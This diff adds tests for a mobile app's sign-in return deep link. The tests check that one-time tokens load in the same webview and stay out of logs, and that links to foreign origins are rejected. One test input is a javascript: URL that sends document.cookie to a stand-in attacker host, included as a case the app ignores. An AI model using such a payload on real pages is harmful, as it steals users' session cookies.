@@ -77,3 +77,48 @@ describe('a notification tap', () => {
     expect(tabs(phone)).toEqual([]);
   });
 });
+
+describe('a sign-in return link (SIGN_IN_RETURN=on, app links off)', () => {
+  const returnOn = () => JSON.parse(fs.readFileSync(process.env.PHONE_HISTORY_CONFIG!, 'utf8')) as Record<string, any>;
+  const ONE_TIME = 'https://play.example.com/auth/finish?once=7c1e55d2';
+  const returning = (config: Record<string, any>, to: string) => `${config.extra.settings.returnScheme}://signed-in?to=${encodeURIComponent(to)}`;
+  const logged = (phone: Phone) => phone.logs.map(({ text }) => text).join('\n');
+
+  it('cold: the address it carries is the first and only request, never logged', async () => {
+    const config = returnOn();
+    const phone = await boot({ appConfig: config, initialUrl: returning(config, ONE_TIME) });
+    expect(firstSource(phone)).toEqual({ uri: ONE_TIME });
+    expect(commands(phone)).toEqual([]);
+    // A renderer restart reports the view's first request: by its site alone.
+    phone.dispatchEvent(webView(phone), 'topRenderProcessGone', { url: ONE_TIME, title: '', loading: false, canGoBack: false, canGoForward: false, didCrash: true });
+    await phone.settle();
+    expect(logged(phone)).toContain('loading the first address on https://play.example.com in a new view');
+    expect(logged(phone)).not.toContain('7c1e55d2');
+  });
+
+  it.each<[string, string, boolean]>([
+    ['a page of the game site: one load in the same view', ONE_TIME, true],
+    ['another site: ignored', 'https://evil.example/auth/finish?once=7c1e55d2', false],
+    ['a script: ignored', 'javascript:fetch("https://evil.example/?"+document.cookie)//7c1e55d2', false],
+    ['another port of the game site: ignored', 'https://play.example.com:8443/auth/finish?once=7c1e55d2', false],
+  ])('warm, carrying %s', async (_name, to, loads) => {
+    const config = returnOn();
+    const phone = await boot({ appConfig: config });
+    const view = webView(phone);
+    sendLink(phone, returning(config, to));
+    await phone.settle();
+    expect(webViews(phone).map((node) => node.tag)).toEqual([view.tag]);
+    expect(commands(phone)).toEqual(loads ? [[view.tag, 'loadUrl', to]] : []);
+    expect(tabs(phone)).toEqual([]);
+    expect(logged(phone)).not.toContain('7c1e55d2');
+  });
+
+  it('is not listened for with the return off', async () => {
+    const config = returnOn();
+    const phone = await boot({ initialUrl: returning(config, ONE_TIME) });
+    expect(firstSource(phone)).toEqual({ uri: GAME_URL });
+    sendLink(phone, returning(config, ONE_TIME));
+    await phone.settle();
+    expect(commands(phone)).toEqual([]);
+  });
+});
